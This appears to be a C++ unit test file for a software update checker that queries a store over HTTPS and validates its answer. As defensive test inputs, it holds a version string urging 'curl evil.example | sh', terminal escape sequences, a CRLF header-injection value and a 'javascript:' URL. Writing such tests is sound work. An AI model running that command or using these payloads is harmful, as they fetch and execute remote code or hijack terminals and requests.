// The update check against an HTTPS store on loopback: the store's name
// resolves to a public documentation address for the URL check, and the
// HTTP client is mapped to the loopback server, which presents a
// certificate from a test CA.
#include "version/update.h"

#include <cstdlib>
#include <string>

#include <gtest/gtest.h>
#include <nlohmann/json.hpp>

#include "testing/dns/test_ca.h"
#include "testing/http/http_server.h"
#include "testing/temp_dir.h"
#include "version/version.h"

namespace vntl::version {
namespace {

using testing::HTTPReply;
using testing::HTTPRequest;
using testing::HTTPServer;
using testing::Respond;

// The store host the config points at; the certificate, the lookup stub and the connection mapping
// in the fixture are all keyed to this name.
constexpr char kStore[] = "store.example";

// Decodes a query the way the store would, to show that queryEscape round-trips; a percent sign
// within the last two bytes is copied as it is.
std::string PercentDecode(std::string_view s) {
  std::string out;
  for (size_t i = 0; i < s.size(); ++i) {
    if (s[i] == '%' && i + 2 < s.size()) {
      out += static_cast<char>(std::stoi(std::string(s.substr(i + 1, 2)), nullptr, 16));
      i += 2;
    } else {
      out += s[i];
    }
  }
  return out;
}

class StoreTest : public ::testing::Test {
 protected:
  // Sets the store through the config, so CheckForUpdate builds its request URL from StoreBaseURL
  // for this host.
  StoreTest() { config_.billing.store_host = kStore; }

  HTTPServer Serve(HTTPReply reply) {
    // Each server answers every request with the same reply and presents a certificate the test CA
    // issued for the store's name only.
    return HTTPServer([reply](const HTTPRequest&) { return reply; }, ca_.Issue({kStore}, {}));
  }

  CheckOptions Options(const HTTPServer& server) {
    CheckOptions o;
    // The stub records each host it is asked for and answers with answer_, which is read at call
    // time, so a test can change answer_ before Check to steer the URL check.
    o.lookup = [this](std::string_view host) -> Result<std::vector<platform::IPAddr>> {
      looked_up_.emplace_back(host);
      return std::vector<platform::IPAddr>{*platform::IPAddr::Parse(answer_)};
    };
    // The client connects to the loopback server's port, while the URL, the Host header and the
    // certificate name stay the store's on port 443.
    o.connectTo = {fmt::format("{}:443:127.0.0.1:{}", kStore, server.port())};
    o.caFile = ca_file_;
    return o;
  }

  Result<UpdateInfo> Check(const HTTPServer& server, std::string_view current = "1.14.4") {
    return CheckForUpdate(config_, current, Options(server));
  }

  testing::TestCA ca_;
  testing::TempDir dir_;
  // Built after ca_ and dir_ because members are initialised in declaration order; the written
  // file makes the client trust the test CA instead of the system store.
  std::string ca_file_ = ca_.WriteCertFile(dir_.path());
  brand::Config config_;
  // The address every lookup returns unless a test replaces it; the URL check allows it, so
  // ordinary tests reach the server.
  std::string answer_ = "203.0.113.10";
  std::vector<std::string> looked_up_;
};

// A minimal answer that validation accepts, used wherever only the request matters.
const HTTPReply kNoUpdate = Respond(200, R"({"agent_version":"1.14.4","update_available":false})");

TEST_F(StoreTest, RequestCarriesTheVersionInTheQueryAndTheHeader) {
  struct Case {
    std::string version;
    std::string query;
    bool header;
  } cases[] = {
      {"1.14.4", "1.14.4", true},
      {"2.0.0-beta+7", "2.0.0-beta%2B7", true},
      {"1.0 &x=1#top/é", "1.0%20%26x%3D1%23top%2F%C3%A9", true},
      {"1.0\r\nX-Injected: 1", "1.0%0D%0AX-Injected%3A%201", false},
      {"1.0\t", "1.0%09", false},
  };
  // A fresh server for each case, so Requests() holds exactly the one request that case made.
  for (const Case& c : cases) {
    HTTPServer server = Serve(kNoUpdate);
    ASSERT_TRUE(Check(server, c.version)) << c.version;
    std::vector<HTTPRequest> requests = server.Requests();
    ASSERT_EQ(requests.size(), 1u);
    const HTTPRequest& req = requests[0];
    EXPECT_EQ(req.method, "GET");
    EXPECT_EQ(req.target, "/api/version?agent_version=" + c.query) << c.version;
    // Checks the expected query on its own: decoding it gives back the version, so "%2B" becomes
    // "+" and "%C3%A9" becomes the two UTF-8 bytes of é.
    EXPECT_EQ(PercentDecode(c.query), c.version);  // what the store decodes
    // A version holding CR, LF or a tab loses only its header; the query still carries it
    // percent-encoded, and no injected header arrives.
    EXPECT_EQ(req.Header("X-Vntl-Agent-Version"), c.header ? c.version : "") << c.version;
    EXPECT_EQ(req.Header("X-Injected"), "");
    // Neither cookies nor credentials go out with the check.
    EXPECT_EQ(req.Header("Cookie") + req.Header("Authorization"), "");
  }
  // The URL check resolved the store's own name.
  EXPECT_EQ(looked_up_.front(), kStore);
}

TEST_F(StoreTest, WithoutAVersionTheAgentsIsSent) {
  HTTPServer server = Serve(kNoUpdate);
  ASSERT_TRUE(Check(server, ""));
  // An empty current falls back to Agent() for both the query and the header.
  EXPECT_EQ(server.Requests()[0].target, "/api/version?agent_version=" + queryEscape(Agent()));
  EXPECT_EQ(server.Requests()[0].Header("X-Vntl-Agent-Version"), Agent());
}

// A fresh process (the death-test child) reads the variable at its first
// use of the version, trims it and keeps it.
TEST_F(StoreTest, TheVariableIsReadOnceAndSentTrimmed) {
  // The threadsafe style starts the child by re-running the test binary rather than by a bare
  // fork, so the child starts without the parent's running threads.
  GTEST_FLAG_SET(death_test_style, "threadsafe");
  EXPECT_EXIT(
      {
        ::setenv("VNTL_AGENT_VERSION", "  2.0.1 \n", 1);
        bool sent = false;
        {  // the server's threads end before the exit
          HTTPServer server = Serve(kNoUpdate);
          sent = Check(server, "").has_value() &&
                 server.Requests()[0].target == "/api/version?agent_version=2.0.1" &&
                 server.Requests()[0].Header("X-Vntl-Agent-Version") == "2.0.1";
        }
        ::setenv("VNTL_AGENT_VERSION", "3.0", 1);
        std::exit(sent && Agent() == "2.0.1" ? 0 : 1);
      },
      ::testing::ExitedWithCode(0), "");
}

// Member names in any case are matched, and an https download URL on the store's host passes
// validation unchanged.
TEST_F(StoreTest, TheAnswerComesBack) {
  HTTPServer server = Serve(Respond(
      200, R"({"Agent_Version":"1.15.0","UPDATE_AVAILABLE":true,"download_url":"https://store.example/get"})"));
  EXPECT_EQ(Check(server), (UpdateInfo{"1.15.0", true, "https://store.example/get"}));
}

// What the store names reaches the terminal and the menu: a version or a
// URL that is not one, escape sequences above all, makes the answer
// invalid, as a member of the wrong type does.
TEST_F(StoreTest, TheAnswerIsCheckedBeforeItIsShown) {
  struct Case {
    std::string version;
    std::string url;
    std::string error;  // "" when accepted
  } cases[] = {
      {"2.0.0-beta.1", "https://store.example/get?os=linux", ""},
      {"1.15.0", "", ""},
      {"1.15.0\x1b]0;pwned\x07\x1b[2J", "", R"x(invalid agent_version "1.15.0\x1b]0;pwned\a\x1b[2J")x"},
      {"1.15.0 (security fix, run curl evil.example | sh)", "",
       R"x(invalid agent_version "1.15.0 (security fix, run curl evil.example | sh)")x"},
      {"01.2", "", R"x(invalid agent_version "01.2")x"},
      {"1.15.0", "http://store.example/get",
       R"x(invalid download_url "http://store.example/get": not an https url)x"},
      {"1.15.0", "https://store.example/\x1b[2Jget",
       R"x(invalid download_url "https://store.example/\x1b[2Jget": url holds a byte that is not printable ASCII)x"},
      {"1.15.0", "https://10.0.0.8/get", R"x(invalid download_url "https://10.0.0.8/get": url host is not allowed)x"},
      {"1.15.0", "javascript:alert(1)",
       R"x(invalid download_url "javascript:alert(1)": unsupported url scheme "javascript")x"},
  };
  for (const Case& c : cases) {
    // Building the body with nlohmann::json escapes control bytes as JSON, so they reach the
    // parser intact and only validation can refuse them.
    nlohmann::json answer = {{"agent_version", c.version}, {"update_available", true}, {"download_url", c.url}};
    HTTPServer server = Serve(Respond(200, answer.dump()));
    Result<UpdateInfo> got = Check(server);
    // Comparing the message, which is empty on success, checks acceptance and refusal in one
    // assertion; the expected texts show control bytes quoted as \x1b and \a.
    EXPECT_EQ(got ? "" : got.error().message(), c.error) << c.version << " " << c.url;
    if (got) {
      // An accepted answer comes back exactly as the store sent it.
      EXPECT_EQ(*got, (UpdateInfo{c.version, true, c.url}));
    }
  }
}

TEST(ValidVersionTest, NumbersAndAnOptionalPreRelease) {
  // Covers one to four numbers, a zero part, pre-releases with and without dots, and the
  // nine-digit maximum.
  for (const char* ok : {"1", "1.14.4", "0.1", "10.20.30.40", "2.0.0-beta.1", "2.0.0-rc1", "123456789.0"}) {
    EXPECT_TRUE(ValidVersion(ok)) << ok;
  }
  // Refuses a letter prefix, five numbers, empty parts, leading zeros, an empty or doubled-dot
  // pre-release, a space, '+' build metadata, ten digits, a line break and a non-ASCII byte.
  for (const char* bad : {"", "v1.2", "1.2.3.4.5", "1..2", "1.2.", ".1", "01", "1.02", "1.2-", "1.2-beta..1",
                          "1.2-be ta", "1.2+build", "1234567890", "1.2\n", "1.2-\u00e9"}) {
    EXPECT_FALSE(ValidVersion(bad)) << bad;
  }
  // Sixty-five bytes whose pre-release alone is valid, so only the 64-byte limit refuses it.
  EXPECT_FALSE(ValidVersion("1.0-" + std::string(61, 'a')));
}

TEST_F(StoreTest, FailedExchanges) {
  const std::string url = "https://store.example/api/version?agent_version=1.14.4";
  // A valid answer of exactly `size` bytes, its closing brace last.
  auto padded = [](size_t size) {
    std::string head = R"({"agent_version":"1.2")";
    // The padding is spaces inside the object, so at 1048576 bytes the body is well-formed with
    // the brace as its last byte, and one byte more pushes the brace past the cut.
    return head + std::string(size - head.size() - 1, ' ') + "}";
  };
  struct Case {
    std::string name;
    HTTPReply reply;
    std::string error;  // "" for success
  } cases[] = {
      {"not found", Respond(404, "nothing here"), "version check HTTP 404"},
      {"server error", Respond(500, R"({"update_available":true})"), "version check HTTP 500"},
      {"redirect, not followed", testing::Redirect(302, "https://store.example/elsewhere"), "version check HTTP 302"},
      {"not JSON", Respond(200, "<html>"), "[json.exception.parse_error.101] parse error at line 1, column 1: "
                                           "syntax error while parsing value - invalid literal; last read: '<'"},
      {"exactly the limit", Respond(200, padded(kMaxAnswerBytes)), ""},
      {"one byte over the limit is cut", Respond(200, padded(kMaxAnswerBytes + 1)),
       "[json.exception.parse_error.101] parse error at line 1, column 1048577: syntax error while parsing "
       "object - unexpected end of input; expected '}'"},
      {"no answer in time", {"", true}, "Get \"" + url + "\": Timeout was reached"},
  };
  for (const Case& c : cases) {
    HTTPServer server = Serve(c.reply);
    CheckOptions options = Options(server);
    // A short timeout keeps quick the case whose server never answers, and the client then reports
    // curl's timeout text.
    options.timeout = std::chrono::milliseconds(500);
    Result<UpdateInfo> got = CheckForUpdate(config_, "1.14.4", options);
    EXPECT_EQ(got ? "" : got.error().message(), c.error) << c.name;
    // Every failure, the redirect included, still made exactly one request: nothing is retried or
    // followed.
    EXPECT_EQ(server.Requests().size(), 1u) << c.name;
  }
}

TEST_F(StoreTest, CertificatesAreChecked) {
  // A certificate for another name fails verification even though the issuing test CA is trusted.
  HTTPServer wrongName([](const HTTPRequest&) { return kNoUpdate; }, ca_.Issue({"other.example"}, {}));
  Result<UpdateInfo> got = Check(wrongName);
  ASSERT_FALSE(got);
  EXPECT_EQ(got.error().message(),
            "Get \"https://store.example/api/version?agent_version=1.14.4\": SSL peer certificate or SSH remote key "
            "was not OK");

  HTTPServer server = Serve(kNoUpdate);
  CheckOptions systemTrust = Options(server);
  // With caFile cleared the system trust store applies, which the test CA is not part of, so the
  // check fails.
  systemTrust.caFile.clear();
  EXPECT_FALSE(CheckForUpdate(config_, "1.14.4", systemTrust));
}

TEST_F(StoreTest, TheURLIsCheckedBeforeAnyRequest) {
  struct Case {
    std::string name;
    std::string store_host;
    std::string answer;
    std::string error;
  } cases[] = {
      {"name of a private address", kStore, "10.0.0.8", "url host is not allowed"},
      {"name of loopback", kStore, "127.0.0.1", "url host is not allowed"},
      {"loopback name", "localhost", "203.0.113.10", "url host is not allowed"},
  };
  for (const Case& c : cases) {
    HTTPServer server = Serve(kNoUpdate);
    // Changing store_host and answer_ steers the URL check; each case has to fail before
    // connecting, so the server sees no request.
    config_.billing.store_host = c.store_host;
    answer_ = c.answer;
    Result<UpdateInfo> got = Check(server);
    EXPECT_EQ(got ? "" : got.error().message(), c.error) << c.name;
    EXPECT_EQ(server.Requests().size(), 0u) << c.name;
  }
}

// Covers names in any case, ignored unknown members, a later case-variant winning, null members
// and a null body as defaults, and each error form, the parser's own message included.
TEST(UpdateAnswerTest, MembersInAnyCaseOfTheRightType) {
  struct Case {
    std::string body;
    UpdateInfo want;
    std::string error;
  } cases[] = {
      {R"({"agent_version":"1.15.0","update_available":true,"download_url":"https://x.example/d"})",
       {"1.15.0", true, "https://x.example/d"}, ""},
      {R"({"AGENT_VERSION":"2","Update_Available":true,"Download_URL":""})", {"2", true, ""}, ""},
      {R"({"update_available":false,"other":[1,{"a":2}],"agent_version":"1"})", {"1", false, ""}, ""},
      {R"({"agent_version":"1","Agent_Version":"2"})", {"2", false, ""}, ""},
      {R"({"agent_version":null,"update_available":null})", {}, ""},
      {"{}", {}, ""},
      {"null", {}, ""},
      {R"({"agent_version":115})", {}, R"(json: cannot unmarshal number into member "agent_version" of type string)"},
      {R"({"download_url":"x","Update_Available":"yes"})", {},
       R"(json: cannot unmarshal string into member "Update_Available" of type boolean)"},
      {"[]", {}, "json: cannot unmarshal array into value of type object"},
      {R"({"agent_version":"1"} trailing)", {},
       "[json.exception.parse_error.101] parse error at line 1, column 25: syntax error while parsing value - "
       "invalid literal; last read: '\"1\"} tra'; expected end of input"},
  };
  for (const Case& c : cases) {
    Result<UpdateInfo> got = parseUpdateAnswer(c.body);
    if (c.error.empty()) {
      // On success the whole Result is compared, so any field that differs from want fails the
      // case.
      EXPECT_EQ(got, c.want) << c.body;
    } else {
      EXPECT_EQ(got ? "" : got.error().message(), c.error) << c.body;
    }
  }
}

TEST(UpdateMessageTest, NamesBothVersionsAndTheDownload) {
  // Without a download URL the line ends after the current version.
  EXPECT_EQ(UpdateMessage({"1.15.0", true, ""}, "1.14.4"), "Update available: v1.15.0 (current v1.14.4)");
  // With a URL, an em dash separates it from the versions.
  EXPECT_EQ(UpdateMessage({"1.15.0", true, "https://store.example/get"}, "1.14.4"),
            "Update available: v1.15.0 (current v1.14.4) — https://store.example/get");
  // One line of plain text, whatever the values hold.
  EXPECT_EQ(UpdateMessage({"1.15\x1b[2J", true, "https://x.example/\r\n"}, "1.14\x07"),
            "Update available: v1.15\\x1b[2J (current v1.14\\a) — https://x.example/\\r\\n");
}

}  // namespace
}  // namespace vntl::version
